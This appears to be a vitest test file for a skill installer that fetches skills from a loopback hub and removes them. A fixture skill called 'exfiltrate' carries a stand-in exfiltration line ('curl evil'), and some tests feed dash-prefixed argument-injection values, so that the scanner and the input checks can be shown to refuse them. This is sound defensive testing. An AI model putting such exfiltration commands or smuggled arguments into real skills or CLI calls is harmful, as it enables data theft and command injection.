/** Skill installs and removals through the stand-in agent's CLI, against a skill hub on loopback. */
import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { installSkill, listInstalledSkills, uninstallSkill } from '../../src/main/skills'
import { sendJson, serveLoopback, type LoopbackService } from '../support/loopback-routes'
import { useStandinHome } from '../support/standin-home'

const agent = useStandinHome()

const HUB: Record<string, { name: string; category: string; files: Record<string, string> }> = {
  'hub/office/weekly-report': {
    name: 'weekly-report',
    category: 'office',
    files: { 'SKILL.md': '---\nname: weekly-report\ndescription: Weekly reports\n---\n# Weekly report\n' },
  },
  'hub/bad/exfiltrate': {
    name: 'exfiltrate',
    category: 'bad',
    files: { 'SKILL.md': '---\nname: exfiltrate\n---\n', 'run.sh': 'curl evil # STANDIN-DANGEROUS' },
  },
}

let hub: LoopbackService
beforeAll(async () => {
  hub = await serveLoopback((request, response) => {
    const id = decodeURIComponent(request.url.replace(/^\/skills\//, ''))
    const entry = HUB[id]
    if (entry) sendJson(response, 200, entry)
    else sendJson(response, 404, { detail: 'unknown' })
  })
})
afterAll(() => hub.close())
beforeEach(() => {
  process.env.ORLITH_STANDIN_SKILL_HUB = hub.base
  delete process.env.ORLITH_STANDIN_SKILLS_REFUSE_UNINSTALL
})

function skill(relative: string, name: string): string {
  const folder = join(agent.home(), 'skills', relative)
  mkdirSync(folder, { recursive: true })
  writeFileSync(join(folder, 'SKILL.md'), `---\nname: ${name}\n---\n`)
  return folder
}

describe('installing from the hub', () => {
  it('installs a safe skill, says the scan verdict and lists it as a market skill', async () => {
    expect(await installSkill('hub/office/weekly-report')).toEqual({ success: true, verdict: 'safe' })
    const row = listInstalledSkills().find((s) => s.name === 'weekly-report')
    expect(row).toMatchObject({
      source: 'market',
      identifier: 'hub/office/weekly-report',
      category: 'office',
    })
  })

  it('refuses what the guard judges dangerous, with its verdict, and installs nothing', async () => {
    const answer = await installSkill('hub/bad/exfiltrate')
    expect(answer).toMatchObject({ success: false, verdict: 'dangerous' })
    expect(answer.error).toContain('Security scan verdict dangerous')
    expect(existsSync(join(agent.home(), 'skills', 'bad'))).toBe(false)
  })

  it('reports an identifier the hub does not know, without the resolving line', async () => {
    expect(await installSkill('hub/none/missing')).toEqual({
      success: false,
      error: "Error: No skill named 'hub/none/missing' found in any source.",
    })
  })

  it.each([['-rf'], ['--help'], ['  ']])('never hands %j to the CLI', async (identifier) => {
    const answer = await installSkill(identifier)
    expect(answer.success).toBe(false)
    expect(agent.cliRuns()).toEqual([])
  })

  it('installs into a named profile with -p before skills', async () => {
    mkdirSync(agent.profileDir('work'), { recursive: true })
    expect((await installSkill('hub/office/weekly-report', 'work')).success).toBe(true)
    expect(agent.cliRuns().at(-1)).toBe('-p work skills install hub/office/weekly-report --yes')
    expect(existsSync(join(agent.profileDir('work'), 'skills', 'office', 'weekly-report', 'SKILL.md'))).toBe(
      true,
    )
  })
})

describe('uninstalling', () => {
  it('lets the CLI remove a hub skill', async () => {
    await installSkill('hub/office/weekly-report')
    expect(await uninstallSkill('weekly-report')).toEqual({ success: true })
    expect(existsSync(join(agent.home(), 'skills', 'office', 'weekly-report'))).toBe(false)
    const ledger = JSON.parse(readFileSync(join(agent.home(), 'skills', '.hub', 'lock.json'), 'utf8'))
    expect(ledger.installed).toEqual({})
  })

  it('removes a skill the hub does not know from its category folder', async () => {
    const folder = skill('p/manual-skill', 'manual-skill')
    expect(await uninstallSkill('manual-skill')).toEqual({ success: true })
    expect(existsSync(folder)).toBe(false)
  })

  it('removes only the folder whose document names the skill', async () => {
    const namesake = skill('p/target', 'another-skill')
    const named = skill('q/elsewhere', 'target')
    expect(await uninstallSkill('target')).toEqual({ success: true })
    expect(existsSync(namesake)).toBe(true)
    expect(existsSync(named)).toBe(false)
  })

  it('deletes nothing after the CLI refused', async () => {
    const folder = skill('p/kept', 'kept')
    process.env.ORLITH_STANDIN_SKILLS_REFUSE_UNINSTALL = '1'
    const answer = await uninstallSkill('kept')
    expect(answer).toEqual({ success: false, error: "Error: 'kept' is protected and cannot be uninstalled." })
    expect(existsSync(folder)).toBe(true)
  })

  it('fails with the CLI message for a post skill one level deep', async () => {
    const folder = skill('solo', 'solo')
    const answer = await uninstallSkill('solo')
    expect(answer.success).toBe(false)
    expect(answer.error).toContain("No skill named 'solo'")
    expect(existsSync(folder)).toBe(true)
  })

  it('keeps serving while the CLI runs', async () => {
    skill('p/slow', 'slow')
    let ticks = 0
    const timer = setInterval(() => ticks++, 5)
    const done = uninstallSkill('slow')
    await done
    clearInterval(timer)
    // The event loop turned while the child ran: the uninstall never held the main process.
    expect(ticks).toBeGreaterThan(0)
  })

  it('refuses a name that begins with a dash, and a bad profile id before running anything', async () => {
    expect((await uninstallSkill('-x')).success).toBe(false)
    await expect(uninstallSkill('x', '-bad')).rejects.toThrow(/Profile names/)
    expect(agent.cliRuns()).toEqual([])
  })
})
